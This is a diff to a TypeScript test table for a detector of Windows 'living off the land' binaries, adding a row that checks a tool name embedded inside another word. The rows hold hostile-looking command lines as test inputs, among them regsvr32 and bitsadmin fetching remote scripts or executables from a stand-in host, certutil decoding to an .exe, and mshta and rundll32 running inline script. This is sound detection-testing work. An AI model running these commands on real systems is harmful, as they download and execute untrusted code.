@@ -33,6 +33,7 @@ const ROWS: Array<[string, string, string[], string]> = [
   ['a.txt', 'certutil -decode in.b64 out.exe', ['lolbin-certutil-decode'], 'certutil decode'],
   ['a.txt', 'certutil -urlcache\nhttp://x.test/a', [], 'the address must be on the same line'],
   ['a.txt', 'mshta "javascript:close()"', ['lolbin-mshta'], 'mshta inline script'],
+  ['a.txt', 'confirmshta vbscript:x', ['lolbin-mshta'], 'a tool name that starts inside another word still counts'],
   ['a.txt', 'regsvr32 /s /n /u /i:http://x.test/a.sct scrobj.dll', ['lolbin-regsvr32'], 'Squiblydoo'],
   ['a.txt', 'rundll32.exe javascript:"\\..\\mshtml,RunHTMLApplication"', ['lolbin-rundll32'], 'rundll32 javascript'],
   ['a.txt', 'bitsadmin /transfer j /download https://x.test/a a.exe', ['lolbin-bitsadmin'], 'bitsadmin'],
